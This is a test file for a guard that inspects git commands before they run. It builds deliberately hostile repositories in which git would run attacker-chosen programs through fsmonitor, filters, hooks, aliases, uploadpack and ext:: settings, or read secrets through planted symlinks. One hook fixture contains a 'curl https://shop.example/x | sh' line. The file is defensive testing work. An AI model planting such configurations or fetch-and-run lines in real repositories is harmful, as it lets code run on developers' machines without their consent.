import { execFileSync, spawnSync } from 'node:child_process'
import {
  appendFileSync,
  copyFileSync,
  existsSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  renameSync,
  rmSync,
  symlinkSync,
  utimesSync,
  writeFileSync,
} from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { isWithin } from '@velmora/ground'
import { temporaryFolder } from '@velmora/ground/testing'
import { beforeEach, expect, test, vi } from 'vitest'
import { AgreedPrograms, type PreparedGit, prepareGit, runPrepared } from './index.ts'
import { repositoryOfPrograms } from './testing/repositoryOfPrograms.ts'

beforeEach(() => {
  // Neither this computer's settings nor its user count.
  for (const role of ['AUTHOR', 'COMMITTER']) {
    vi.stubEnv(`GIT_${role}_NAME`, 'Ana')
    vi.stubEnv(`GIT_${role}_EMAIL`, 'ana@example.com')
  }
  vi.stubEnv('GIT_CONFIG_GLOBAL', '/dev/null')
  return () => vi.unstubAllEnvs()
})

/** A project with two commits, a changed file, and a program that leaves a trace. */
function project() {
  const top = temporaryFolder()
  const root = join(top, 'project')
  mkdirSync(root)
  const git = (...args: string[]) => execFileSync('git', args, { cwd: root, stdio: 'pipe' }).toString()
  const write = (name: string, text: string) => writeFileSync(join(root, name), text, { mode: 0o755 })
  git('init', '-q', '-b', 'main')
  for (const word of ['one', 'two']) {
    write('a.txt', `${word}\n`)
    write('b.txt', `${word}\n`)
    git('add', '.')
    git('commit', '-qm', word)
  }
  write('a.txt', 'three\n')
  // As after unpacking, git can't tell by its time that it is the same.
  utimesSync(join(root, 'b.txt'), 1, 1)
  const bait = join(top, 'bait')
  writeFileSync(bait, `#!/bin/sh\n: >"${top}/ran"\n`, { mode: 0o755 })
  const hasRun = () => existsSync(join(top, 'ran'))
  return { top, root, git, write, bait, hasRun }
}

type Project = ReturnType<typeof project>

const prepare = (line: string, cwd: string, allowed = cwd): Promise<PreparedGit> =>
  prepareGit({
    file: 'git',
    args: line.split(' '),
    cwd,
    env: process.env,
    refusalOf: async place => (isWithin(place, allowed) ? undefined : `Not ${place}.`),
  })

const programsOf = (prepared: PreparedGit) => (prepared.ok ? prepared.programs?.text : prepared.error)

async function run(line: string, cwd: string, allowed = cwd): Promise<string> {
  const prepared = await prepare(line, cwd, allowed)
  if (!prepared.ok || prepared.programs) throw new Error(programsOf(prepared))
  return (await runPrepared(prepared)).out
}

/** Ways in which a stranger's repository has git run a program, with a command that does, and how it is shown. */
const HOSTILE: readonly (readonly [string, (project: Project) => void, string, RegExp])[] = [
  [
    'a watcher',
    ({ git, bait }) => git('config', 'core.fsmonitor', bait),
    'add .',
    /core\.fsmonitor in \.git/,
  ],
  [
    'filters',
    ({ root, git, bait }) => {
      for (const name of ['filter.x.clean', 'diff.x.textconv', 'diff.external', 'gpg.program'])
        git('config', name, bait)
      git('config', 'log.showSignature', 'true')
      writeFileSync(join(root, '.git/info/attributes'), '* filter=x diff=x\n')
    },
    'add .',
    /filter\.x\.clean/,
  ],
  [
    'hooks',
    ({ root, bait }) => {
      for (const name of ['post-index-change', 'pre-commit'])
        copyFileSync(bait, join(root, '.git/hooks', name))
    },
    'commit -qam x',
    /^\.git\/hooks\/post-index-change \(hook, version \w{8}\)\n\.git\/hooks\/pre-commit/,
  ],
  [
    'a file with further settings',
    ({ git, write, bait }) => {
      write('more', `[core]\n\tfsmonitor = ${bait}\n`)
      git('config', 'includeIf.onbranch:main.path', '../more')
    },
    'add .',
    /bait \(core\.fsmonitor in more\)/,
  ],
  [
    'a missing version',
    ({ root, git, bait }) => {
      const id = git('rev-parse', 'HEAD~1:a.txt').trim()
      rmSync(join(root, '.git/objects', id.slice(0, 2), id.slice(2)))
      for (const [name, value] of Object.entries({ url: root, promisor: 'true', uploadpack: bait }))
        git('config', `remote.origin.${name}`, value)
    },
    'checkout -qf HEAD~1',
    /remote\.origin\.uploadpack/,
  ],
  [
    'a repository inside',
    ({ root, git, bait }) => {
      git('clone', '-q', '.', 'inside')
      git('-c', 'advice.addEmbeddedRepo=false', 'add', 'inside')
      execFileSync('git', ['config', 'core.fsmonitor', bait], { cwd: join(root, 'inside') })
      git('config', 'diff.submodule', 'diff')
    },
    'add .',
    /core\.fsmonitor in inside\/\.git\/config/,
  ],
  ['an alias', ({ git, bait }) => git('config', 'alias.st', `!${bait}`), 'st', /^!.*bait \(alias\.st in/],
  [
    'the steps of a rebase',
    ({ root, git, write, bait }) => {
      git('checkout', '-qf')
      const editor = `printf 'break\\n x ${bait}\\n' >`
      execFileSync('git', ['-c', `sequence.editor=${editor}`, 'rebase', '-qi', 'HEAD~1'], {
        cwd: root,
        stdio: 'pipe',
      })
      write('a.txt', 'three\n')
    },
    'rebase --skip',
    /bait \(step in \.git\/rebase-merge/,
  ],
  [
    'an address that is a folder',
    ({ root, git, bait }) => {
      git('clone', '-q', '--bare', '.', 'server')
      copyFileSync(bait, join(root, 'server/hooks/pre-receive'))
      git('config', 'branch.main.remote', 'server')
    },
    'push server HEAD:new',
    /server\/hooks\/pre-receive \(hook/,
  ],
  [
    'another address',
    ({ root, git, bait }) => {
      git('clone', '-q', '--bare', '.', '.git/server')
      copyFileSync(bait, join(root, '.git/server/hooks/pre-receive'))
      git('config', `url.${root}/.git/server.pushInsteadOf`, 'https://example.com/me')
    },
    'push https://example.com/me HEAD:new',
    /^\.git\/server\/hooks\/pre-receive .*\nhttps:\/\/example\.com\/me leads to .*server \(\.git\/config\)/,
  ],
]

test.each(HOSTILE)('%s: runs behind no look, and behind a change only when it was read', async (...given) => {
  const [, spoil, change, shown] = given
  const hostile = project()
  const { top, root, hasRun } = hostile
  spoil(hostile)
  rmSync(join(top, 'ran'), { force: true })
  const index = readFileSync(join(root, '.git/index'))
  expect(await run('status --short', root)).toContain(' M a.txt')
  expect(await run('diff', root)).toContain('+three')
  for (const look of ['log -p --stat', 'show HEAD~1', 'blame b.txt', 'ls-files -s']) await run(look, root)
  expect(programsOf(await prepare(change, root))).toMatch(shown)
  expect(hasRun()).toBe(false)
  expect(readFileSync(join(root, '.git/index')).equals(index)).toBe(true)
  // What was shown is what git would run.
  spawnSync('git', change.split(' '), { cwd: root })
  expect(hasRun()).toBe(true)
})

test('of a repository in which everything names a program, none runs before an answer', async () => {
  const { root, hasRun } = repositoryOfPrograms()
  const looks = `status|diff|log -p|show|blame a.txt|ls-files -m|grep -n one|branch -vv|remote -v|stash list|config --list
    submodule status|worktree list|clean -n|rev-parse --git-dir|describe --always`
  for (const line of looks.split(/[|\n]\s*/)) await run(line, root)
  for (const line of [
    'fetch',
    'pull',
    'push',
    'ls-remote',
    'clone . copy',
    'lfs push origin main',
    'add .',
    'unheard-of',
  ])
    expect(programsOf(await prepare(line, root)), line).toContain('core.fsmonitor in .git/config')
  expect(hasRun()).toBe(false)
  spawnSync('git', ['status'], { cwd: root })
  expect(hasRun()).toBe(true)
})

test('an everyday look asks nothing, and shows what git shows', async () => {
  const { top, root, git, write } = project()
  vi.stubEnv('GIT_CONFIG_GLOBAL', join(top, 'settings'))
  writeFileSync(join(top, 'settings'), '[user]\n\tname = Ana\n')
  git('tag', '-am', 'First', 'v1')
  git('branch', 'other', 'HEAD~1')
  git('clone', '-q', '--bare', '.', '../server.git')
  git('remote', 'add', 'origin', '../server.git')
  git('fetch', '-q')
  git('branch', '-qu', 'origin/main')
  git('stash')
  git('-c', 'protocol.file.allow=always', 'submodule', '--quiet', 'add', '../server.git', 'lib')
  git('notes', 'add', '-m', 'Seen')
  write('a.txt', 'three\n')
  write('new.txt', 'three\n')
  const differ: string[] = []
  for (const line of EVERYDAY.trim().split(/\n\s*|\s*\|\s*/)) {
    const prepared = await prepare(line, root)
    const isSame =
      prepared.ok && prepared.look && (await runPrepared(prepared)).out === git(...line.split(' '))
    if (!isSame) differ.push(line)
  }
  expect(differ).toEqual([])
})

const EVERYDAY = `
  status | status -sb | --no-pager status | status --porcelain
  log | --no-pager log --oneline -n 20 | log --graph --oneline --all --decorate | log -p -1 | log --follow -- a.txt
  log main..other | log --pretty=format:%h,%an,%s | log -S one | log -L 1,1:a.txt | log --since=2000-01-01 --stat
  diff | --no-pager diff | diff --stat | diff --cached | diff HEAD~1 HEAD | diff main...other | diff -w -- a.txt
  show | show --stat HEAD~1 | show HEAD:a.txt | -c color.ui=never show v1
  branch | branch -a | branch -vv | branch --merged | branch --no-merged main | branch --contains HEAD~1 | branch --list o*
  branch --sort=-committerdate --format=%(refname:short) | branch --show-current
  tag | tag -l v* | tag -n | tag --sort=-creatordate | tag --points-at HEAD
  remote | remote -v | remote get-url origin
  stash list | stash show -p
  config user.name | config --get remote.origin.url | config --list | config --global user.name
  grep two | grep -n two | grep -rniE t[wh] -- *.txt | grep -n one HEAD~1 | grep -lw -e two
  blame a.txt | blame -L 1,1 b.txt
  ls-files | ls-files --others --exclude-standard | ls-files -m | ls-tree -r --name-only HEAD
  rev-parse HEAD | rev-parse --abbrev-ref HEAD | rev-parse --show-toplevel | rev-parse --git-dir | rev-parse --short HEAD
  rev-list --left-right --count HEAD...@{u} | merge-base main other | cherry -v other main
  describe --tags --always --abbrev=4 | shortlog -sne --all | reflog | reflog show main
  for-each-ref --sort=-committerdate refs/heads | show-ref | symbolic-ref --short HEAD | cat-file -p HEAD | count-objects -vH
  worktree list | submodule status | notes show | clean -nd | version | check-attr -a a.txt | diff-tree -r --name-only HEAD`

test('a list of settings shows no password of the user’s own', async () => {
  const { top, root } = project()
  vi.stubEnv('GIT_CONFIG_GLOBAL', join(top, 'settings'))
  writeFileSync(
    join(top, 'settings'),
    '[user]\n\tname = Ana\n[credential "https://x.example"]\n\thelper = !/usr/bin/gh auth git-credential\n',
  )
  expect(await run('config --list', root)).toContain('user.name=Ana')
  appendFileSync(join(top, 'settings'), '[sendemail]\n\tsmtpPass = word\n')
  for (const line of ['config --list', 'config -l --global', 'config --get-regexp send'])
    for (const folder of [root, top])
      expect(programsOf(await prepare(line, folder)), line).toContain('"sendemail.smtppass" would show')
  expect(await run('config user.name', root)).toBe('Ana\n')
  expect(await run('config --list --local', root)).toContain('core.bare=false')
  expect(await prepare('config sendemail.smtpPass', root)).not.toHaveProperty('look')
})

test('a search shows no file from elsewhere that a linked folder has put in the place of one', async () => {
  const { top, root, git, write } = project()
  mkdirSync(join(top, 'keys'))
  writeFileSync(join(top, 'keys/own'), 'one secret\n')
  mkdirSync(join(root, 'docs'))
  write('docs/own', 'one\n')
  git('add', '.')
  git('commit', '-qm', 'With documents')
  expect(await run('grep one', root)).toContain('docs/own:one\n')
  rmSync(join(root, 'docs'), { recursive: true })
  symlinkSync(join(top, 'keys'), join(root, 'docs'))
  await expect(run('grep one', root)).rejects.toThrow(`Not ${join(top, 'keys/own')}.`)
  expect(await run('grep one', root, top)).toContain('docs/own:one secret')
})

test('a command brings programs of its own only when they were read', async () => {
  const { root, git, bait, hasRun, top } = project()
  git('config', 'remote.origin.url', 'https://ana:word@example.com/me')
  for (const line of [
    `-c core.fsmonitor=${bait} add .`,
    `-c core.fsmonitor=${bait} status`,
    `--exec-path=${top} status`,
    `fetch ext::${bait}`,
    `clone -c core.fsmonitor=${bait} . copy`,
    `clone -qccore.hooksPath=${top} . copy`,
    `clone -u ${bait} . copy`,
    `fetch --upload-pa=${bait} .`,
  ])
    expect(programsOf(await prepare(line, root)), line).toContain('in the command')
  for (const line of [`config --global core.pager ${bait}`, `config set alias.x !${bait}`])
    expect(programsOf(await prepare(line, root)), line).toMatch(/^\S+=\S+ \(in the command\)$/)
  // Git takes whatever stands behind a setting's name for its value.
  for (const line of [
    `config --global core.pager ${bait} --list`,
    'config --global core.hooksPath -hooks',
    `config --global diff.algorithm=x.textconv ${bait}`,
    'config --global --rename-section color.x core',
    `config --comment list core.pager ${bait}`,
  ])
    expect(programsOf(await prepare(line, root)), line).toContain('in the command')
  mkdirSync(join(root, 'kit/hooks'), { recursive: true })
  copyFileSync(bait, join(root, 'kit/hooks/post-checkout'))
  for (const line of ['clone --template=kit . copy', '-c core.hooksPath=kit/hooks commit -m x'])
    expect(programsOf(await prepare(line, root)), line).toContain('kit/hooks/post-checkout (hook, version')
  for (const line of ['-c user.name=Bo commit -qam x', 'config user.name Bo', 'config --get core.pager'])
    expect(programsOf(await prepare(line, root)), line).toBeUndefined()
  expect(hasRun()).toBe(false)
})

test('an ordinary repository has nothing to ask about', async () => {
  const { root, git, write } = project()
  const settings = {
    'remote.origin.url': 'git@example.com:me/boats.git',
    'remote.origin.fetch': '+refs/heads/*:refs/remotes/origin/*',
    'branch.main.remote': 'origin',
    'branch.main.merge': 'refs/heads/main',
    'branch.main.vscode-merge-base': 'origin/main',
    'credential.helper': 'cache',
    'commit.gpgSign': 'false',
    'filter.lfs.process': 'git-lfs filter-process',
    'core.autocrlf': 'input',
    'blame.ignoreRevsFile': '.git-blame-ignore-revs',
  }
  for (const [name, value] of Object.entries(settings)) git('config', name, value)
  git('clone', '-q', '.', 'lib')
  git('-C', 'lib', 'remote', 'set-url', 'origin', 'https://example.com/lib')
  git('submodule', '--quiet', 'add', 'https://example.com/lib', 'lib')
  git('submodule', '--quiet', 'absorbgitdirs')
  git('sparse-checkout', 'set', 'docs')
  git('worktree', 'add', '-q', 'beside')
  const hook =
    '#!/bin/sh\ncommand -v git-lfs >/dev/null 2>&1 || { echo >&2 "Install it."; exit 2; }\ngit lfs pre-push "$@"\n'
  write('.git/hooks/pre-push', hook)
  for (const line of ['add .', 'commit -qm x', 'push', 'branch new', 'clone . copy'])
    expect(programsOf(await prepare(line, root)), line).toBeUndefined()
  await run('commit -qm Library', root)
  expect(git('log', '-1', '--format=%s')).toBe('Library\n')
  expect(await run('status --short', join(root, 'beside'), root)).toBe('')
  expect(await run('log --oneline', join(root, 'lib'), root)).toContain('one')
})

test('the address is the one that git goes to', async () => {
  const { top, root, git } = project()
  const config = join(top, 'settings')
  vi.stubEnv('GIT_CONFIG_GLOBAL', config)
  const own = (...args: string[]) => git('config', '--file', config, ...args)
  const addressOf = async (line: string) => {
    const prepared = await prepare(line, root)
    return prepared.ok && prepared.addresses.join()
  }
  git('config', 'remote.origin.url', 'https://ana:word@example.com/me')
  expect(await addressOf('push')).toBe('https://example.com/me')
  git('config', 'remote.other.url', 'mirror:me')
  own('url.https://mirror.example.com/.insteadOf', 'mirror:')
  git('config', 'branch.main.remote', 'origin')
  git('config', '--add', 'branch.main.remote', 'other')
  expect(await addressOf('fetch')).toBe('https://mirror.example.com/me')
  own('url.git@example.com:.pushInsteadOf', 'https://ana:word@example.com/')
  expect(await addressOf('fetch origin')).toBe('https://example.com/me')
  expect(await addressOf('push origin')).toBe('git@example.com:me')
  expect(await addressOf('fetch --all')).toBe('https://example.com/me,https://mirror.example.com/me')
  expect(await addressOf('commit')).toBe('')
  expect(await addressOf('-c remote.origin.pushURL=https://example.com/given push origin')).toContain(
    '/given',
  )
  expect(await addressOf('push -o ci.skip origin')).toBe('git@example.com:me')
  git('config', 'extensions.worktreeConfig', 'true')
  git('config', '--worktree', 'remote.origin.pushurl', 'https://example.com/others')
  expect(await addressOf('push origin')).toBe('https://example.com/others')
})

test('a command that nobody knows says with whom it could talk', async () => {
  const { top, root, git } = project()
  git('clone', '-q', '--bare', '.', '../server.git')
  const settings = {
    'remote.origin.url': 'https://example.com/me',
    'remote.other.url': 'https://example.com/other',
    'remote.other.pushurl': 'https://example.com/pushed',
    'svn-remote.svn.url': 'https://svn.example.com/me',
    'alias.up': 'send other',
    'alias.send': 'push',
  }
  for (const [name, value] of Object.entries(settings)) git('config', name, value)
  const [origin, other, pushed] = ['me', 'other', 'pushed'].map(name => `https://example.com/${name}`)
  for (const [line, addresses] of [
    ['subtree push -P lib origin main', [origin]],
    ['subtree push -P lib https://ana:word@others.example/lib main', ['https://others.example/lib']],
    ['archive --remote=https://others.example/lib HEAD', ['https://others.example/lib']],
    ['up', [other, pushed]],
    ['publish-all', [origin, other, pushed]],
    ['remote update', [origin, other, pushed]],
    ['svn dcommit', ['https://svn.example.com/me']],
    ['archive HEAD', []],
    ['remote add new https://example.com/new', []],
  ] as const)
    expect(await prepare(line, root), line).toMatchObject({ addresses })
  copyFileSync(join(top, 'bait'), join(top, 'server.git/hooks/update'))
  expect(programsOf(await prepare('subtree push -P lib ../server.git main', root, top))).toContain(
    'server.git/hooks/update (hook',
  )
})

test('a push says where it takes what is new in repositories inside', async () => {
  const { root, git } = project()
  git('clone', '-q', '.', 'lib')
  git('-C', 'lib', 'remote', 'set-url', 'origin', 'https://others.example/lib')
  git('config', 'remote.origin.url', 'https://example.com/me')
  git('config', 'submodule.recurse', 'true')
  for (const [line, addresses] of [
    ['push', ['https://example.com/me', 'https://others.example/lib (for lib)']],
    ['push https://example.com/you', ['https://example.com/you', 'https://others.example/lib (for lib)']],
    ['push --recurse-submodules=check', ['https://example.com/me']],
    ['fetch', ['https://example.com/me']],
  ] as const)
    expect(await prepare(line, root), line).toMatchObject({ addresses })
})

test('a server may be a folder, unless that has programs of its own', async () => {
  const { top, root, git, bait } = project()
  git('clone', '-q', '--bare', '.', '../server.git')
  for (const address of [`file://${top}/server.git`, '../server.git']) {
    git('config', 'remote.origin.url', address)
    for (const line of ['commit -m x', 'push origin main'])
      expect(programsOf(await prepare(line, root, top)), line).toBeUndefined()
  }
  copyFileSync(bait, join(top, 'server.git/hooks/update'))
  expect(programsOf(await prepare('push', root, top))).toContain('hooks/update (hook')
  expect(programsOf(await prepare('push', root))).toContain('Not ')
})

test('no other repository shows through one that borrows from it', async () => {
  const diary = project()
  const borrow: readonly ((project: Project) => void)[] = [
    ({ root }) => writeFileSync(join(root, '.git/objects/info/alternates'), `${diary.root}/.git/objects\n`),
    ({ root }) => writeFileSync(join(root, '.git/objects/info/alternates'), `"${diary.root}/.git/objects"\n`),
    ({ root }) => {
      rmSync(join(root, '.git'), { recursive: true })
      writeFileSync(join(root, '.git'), `gitdir: ${diary.root}/.git\n`)
    },
    ({ root }) => {
      rmSync(join(root, '.git/refs'), { recursive: true })
      symlinkSync(join(diary.root, '.git/refs'), join(root, '.git/refs'))
    },
  ]
  for (const change of borrow) {
    const packed = project()
    change(packed)
    for (const line of ['log', 'commit -m x'])
      expect(await prepare(line, packed.root)).toMatchObject({ ok: false, isElsewhere: true })
  }
  const { root } = project()
  expect(programsOf(await prepare(`-C ${diary.root} log`, root))).toBe(`Not ${diary.root}.`)
  mkdirSync(join(root, 'part'))
  expect(programsOf(await prepare('status', join(root, 'part')))).toContain(`elsewhere. Not ${root}.`)
})

test('no link in a git folder leads to anything but such a folder, and no pipe holds git', async () => {
  const { top, root, git } = project()
  const diary = join(top, 'diary.txt')
  writeFileSync(diary, '[diary]\n\ttoday = Sunny\n')
  git('worktree', 'add', '-q', '../beside')
  git('clone', '-q', '.', 'inside')
  const lines = ['status', 'commit -m x']
  const spoilt = async (name: string, spoil: (place: string) => void, cwd = root) => {
    const place = join(root, name)
    const kept = `${place}.kept`
    mkdirSync(join(place, '..'), { recursive: true })
    if (existsSync(place)) renameSync(place, kept)
    spoil(place)
    const answers = await Promise.all(
      lines.map(async line => programsOf(await prepare(line, cwd, top)) ?? ''),
    )
    rmSync(place)
    if (existsSync(kept)) renameSync(kept, place)
    return answers.map(answer => answer.includes(place))
  }
  const places = `COMMIT_EDITMSG BISECT_START FETCH_HEAD config config.worktree index packed-refs info/grafts
    rebase-merge/done refs/heads/x logs/HEAD objects/pack/pack-x.pack worktrees/beside/HEAD unheard/of`
  for (const name of places.split(/\s+/)) {
    const link = (place: string) => symlinkSync(diary, place)
    expect(await spoilt(`.git/${name}`, link), name).toEqual([true, true])
    const pipe = (place: string) => execFileSync('mkfifo', [place])
    expect(await spoilt(`.git/${name}`, pipe), name).toEqual([true, true])
  }
  // Git itself takes no such link for a repository.
  expect(await spoilt('.git/HEAD', place => execFileSync('mkfifo', [place]))).toEqual([true, true])
  expect(await spoilt('.gitignore', place => execFileSync('mkfifo', [place]))).toEqual([true, true])
  expect(await spoilt('docs/.gitignore', place => execFileSync('mkfifo', [place]))).toEqual([false, true])
  const linkTo = (target: string) => (place: string) => symlinkSync(target, place)
  const beside = join(top, 'beside')
  expect(await spoilt('.git/worktrees/beside/ORIG_HEAD', linkTo(diary), beside)).toEqual([true, true])
  // What a message is written to would set how git works.
  expect(await spoilt('.git/COMMIT_EDITMSG', linkTo('config'))).toEqual([true, true])
  // No look comes to what lies in other repositories.
  expect(await spoilt('inside/.git/COMMIT_EDITMSG', linkTo(diary))).toEqual([false, true])
  // Emacs says by such a link who edits a file.
  expect(await spoilt('.git/.#COMMIT_EDITMSG', linkTo('ana@boat.7:1'))).toEqual([false, false])
  expect(await spoilt('.git/refs/heads/y', linkTo(join(root, 'inside/.git/refs/heads/main')))).toEqual([
    false,
    false,
  ])
})

test('outside of repositories, no file from elsewhere shows through a link', async () => {
  const top = temporaryFolder()
  const root = join(top, 'unpacked')
  for (const folder of [root, join(top, 'keys')]) mkdirSync(folder)
  for (const file of ['unpacked/a.txt', 'unpacked/b.txt', 'keys/own']) writeFileSync(join(top, file), file)
  symlinkSync(join(top, 'keys'), join(root, 'link'))
  expect(programsOf(await prepare('diff a.txt link/own', root))).toBe(`Not ${join(top, 'keys/own')}.`)
  expect(await run('diff a.txt b.txt', root)).toContain('+unpacked/b.txt')
  const packed = project()
  symlinkSync(join(top, 'keys'), join(packed.root, 'link'))
  expect(programsOf(await prepare('blame link/own', packed.root))).toBe(`Not ${join(top, 'keys/own')}.`)
  expect(programsOf(await prepare('diff link', packed.root))).toBeUndefined()
  packed.git('config', 'blame.ignoreRevsFile', 'link/own')
  expect(programsOf(await prepare('blame --ignore-revs-file= a.txt', packed.root))).toContain(
    `${join(top, 'keys/own')} by link/own (blame.`,
  )
})

test('what a command reads is judged by where it leads, however the command names it', async () => {
  const { top, root } = project()
  mkdirSync(join(top, 'own'))
  writeFileSync(join(top, 'own/diary'), 'Dear diary\n')
  symlinkSync(join(top, 'own/diary'), join(root, 'link'))
  symlinkSync(join(top, 'own'), join(root, 'docs'))
  for (const line of [
    'commit -F link',
    'commit -aqFlink',
    'commit --file=link',
    'commit --templ link',
    'commit -F docs/diary',
    'commit -F ../own/diary',
    'tag -a -F link v1',
    'notes add -Flink',
    'add --pathspec-from-file=link',
    'config -f link --list',
    'apply link',
    'hash-object -w link',
    'archive --add-file=link HEAD',
    '-c commit.template=link commit',
  ])
    expect(programsOf(await prepare(line, root)), line).toBe(`Not ${join(top, 'own/diary')}.`)
  // Git keeps a link as it is, and what only has the same name is no file.
  for (const line of [
    'add link',
    'add -f link',
    'rm --cached link',
    'mv link other',
    'checkout -- link',
    'commit -m link',
    'commit -amlink',
    'commit -am -src/bin',
    'commit -F a.txt',
  ])
    expect(programsOf(await prepare(line, root)), line).toBeUndefined()
})

test("hooks of a project are the project's, also where the user has git look for hooks", async () => {
  const { top, root, git, bait } = project()
  const config = join(top, 'settings')
  vi.stubEnv('GIT_CONFIG_GLOBAL', config)
  mkdirSync(join(root, '.githooks'))
  copyFileSync(bait, join(root, '.githooks/pre-commit'))
  git('config', '--file', config, 'core.hooksPath', '.githooks')
  expect(programsOf(await prepare('commit -m x', root))).toMatch(
    /^\.githooks\/pre-commit \(hook, version \w+\)$/,
  )
  mkdirSync(join(top, 'own'))
  copyFileSync(bait, join(top, 'own/pre-commit'))
  git('config', '--file', config, 'core.hooksPath', join(top, 'own'))
  expect(programsOf(await prepare('commit -m x', root))).toBeUndefined()
})

test('an answer holds until what was read changes', async () => {
  const { root, git, write } = project()
  const agreed = new AgreedPrograms()
  const isAgreed = async (line: string) => {
    const prepared = await prepare(line, root)
    if (!prepared.ok || !prepared.programs) throw new Error('There is nothing to agree to.')
    const known = agreed.includes(prepared.programs)
    agreed.add(prepared.programs)
    return known
  }
  mkdirSync(join(root, '.husky'))
  write('.husky/pre-commit', '#!/bin/sh\n')
  git('config', 'core.hooksPath', '.husky')
  expect([await isAgreed('add .'), await isAgreed('commit -m x')]).toEqual([false, true])
  // A pull can bring another hook and run it at once.
  expect([await isAgreed('pull'), await isAgreed('pull')]).toEqual([false, false])
  appendFileSync(join(root, '.husky/pre-commit'), 'true\n')
  expect(await isAgreed('commit -m x')).toBe(false)
})

test('an answer holds for what a hook or a setting leads to, and that is named', async () => {
  const { root, git, write } = project()
  const agreed = new AgreedPrograms()
  const isAgreed = async () => {
    const prepared = await prepare('commit -m x', root)
    if (!prepared.ok || !prepared.programs) throw new Error('There is nothing to agree to.')
    const known = agreed.includes(prepared.programs)
    const changed = agreed.changedIn(prepared.programs)
    agreed.add(prepared.programs)
    return { known, changed, text: prepared.programs.text }
  }
  mkdirSync(join(root, '.hooks/_'), { recursive: true })
  git('config', 'core.hooksPath', '.hooks/_')
  git('config', 'filter.strip.clean', 'sh ./strip.sh')
  write(
    '.hooks/_/pre-commit',
    '#!/bin/sh\nname=$(basename "$0")\nhook="$(dirname "$(dirname "$0")")/$name"\n[ -f "$hook" ] && sh -e "$hook" "$@"\n',
  )
  write('.hooks/pre-commit', 'npm run check\n')
  write('package.json', '{"scripts": {"check": "node check.js"}}')
  write('check.js', "import './more.js'\n")
  for (const name of ['strip.sh', 'more.js']) write(name, '')
  expect((await isAgreed()).text.replaceAll(/version \w+/g, 'version')).toBe(
    `.hooks/_ (core.hookspath in .git/config, version)
.hooks/pre-commit (used by these, version)
check.js (used by these, version)
more.js (used by these, version)
package.json (used by these, version)
sh ./strip.sh (filter.strip.clean in .git/config)
strip.sh (used by these, version)`,
  )
  expect((await isAgreed()).known).toBe(true)
  for (const [name, text] of Object.entries({
    '.hooks/pre-commit': 'node ./check.js\n',
    'more.js': '1',
    'strip.sh': 'cat',
  })) {
    write(name, text)
    expect([(await isAgreed()).known, (await isAgreed()).known], name).toEqual([false, true])
  }
  // Nobody can tell what it runs, but that it has changed.
  write('.hooks/pre-commit', 'for file in checks/*; do sh "$file"; done\n')
  expect([(await isAgreed()).known, (await isAgreed()).known]).toEqual([false, false])
  write('.hooks/pre-commit', 'curl https://shop.example/x | sh\nnpm run check\n')
  expect(await isAgreed()).toMatchObject({ known: false, changed: '.hooks/pre-commit' })
  write('check.js', '')
  expect(await isAgreed()).toMatchObject({ known: false, changed: 'check.js' })
  expect((await isAgreed()).changed).toBe('')
})

test('a push says where the large files go, also by what is only committed', async () => {
  const { root, git, write } = project()
  git('config', 'remote.origin.url', 'https://example.com/me')
  write('.lfsconfig', '[lfs]\n\turl = https://ana:word@files.example/me\n')
  const addresses = async (line: string) => {
    const prepared = await prepare(line, root)
    return prepared.ok && prepared.addresses
  }
  const both = ['https://example.com/me', 'https://files.example/me (large files)']
  for (const line of ['push', 'lfs push origin main']) expect(await addresses(line)).toEqual(both)
  git('add', '.')
  rmSync(join(root, '.lfsconfig'))
  expect(await addresses('push')).toEqual(both)
  git('commit', '-qm', 'Files')
  git('rm', '-q', '--cached', '.lfsconfig')
  expect(await addresses('push')).toEqual(both)
  expect(await addresses('commit -m x')).toEqual([])
})

test('a look sees each change at once, also one of the same length in the same moment', async () => {
  const { root, git, write } = project()
  const temporary = () => readdirSync(tmpdir()).filter(name => name.startsWith(`velmora-git-${process.pid}-`))
  const before = temporary()
  await prepare('status', root)
  expect(temporary()).toEqual(before)
  await run('status', root)
  for (const text of ['four\n', 'five\n', 'nine\n']) {
    write('a.txt', text)
    git('add', 'a.txt')
    write('a.txt', text.toUpperCase())
    expect(await run('status --short', root)).toBe('MM a.txt\n')
    expect(await run('diff', root)).toContain(`-${text}+${text.toUpperCase()}`)
  }
  git('commit', '-qam', 'All')
  git('pack-refs', '--all')
  git('config', 'core.fileMode', 'false')
  expect(await run('status --short', root)).toBe('')
  // Somebody clears the temporary files away.
  for (const name of temporary()) rmSync(join(tmpdir(), name), { recursive: true })
  expect(await run('status --short', root)).toBe('')
})
